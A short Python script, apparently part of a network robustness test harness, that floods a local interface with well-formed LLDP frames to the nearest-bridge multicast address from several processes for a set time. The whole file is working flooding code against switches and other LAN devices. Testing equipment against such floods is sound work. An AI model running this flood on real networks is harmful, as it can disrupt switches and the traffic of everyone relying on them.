#!/usr/bin/python3
"""An LLDP flood from a hostile neighbour, over plain raw sockets: well-formed
LLDP frames (chassis id, port id, TTL, end) to the nearest-bridge group
address, sent back to back by several processes for a while.

Usage: lldp_flood.py <interface> <seconds> <processes>
Prints "lldp_frames=<n>", the frames sent in all.
"""
import struct
import sys

from frame_flood import flood


def tlv(kind, value):
    return struct.pack("!H", kind << 9 | len(value)) + value


def frame(source):
    body = (tlv(1, b"\x04" + source) + tlv(2, b"\x07flood") + tlv(3, struct.pack("!H", 120)) + tlv(0, b""))
    return b"\x01\x80\xc2\x00\x00\x0e" + source + b"\x88\xcc" + body


if __name__ == "__main__":
    interface, seconds, processes = sys.argv[1], float(sys.argv[2]), int(sys.argv[3])
    sent = flood(interface, seconds, processes, lambda k: [frame(bytes([0x02, 0xF1, 0x00, 0x00, 0x00, k]))])
    print("lldp_frames=%d" % sent, flush=True)
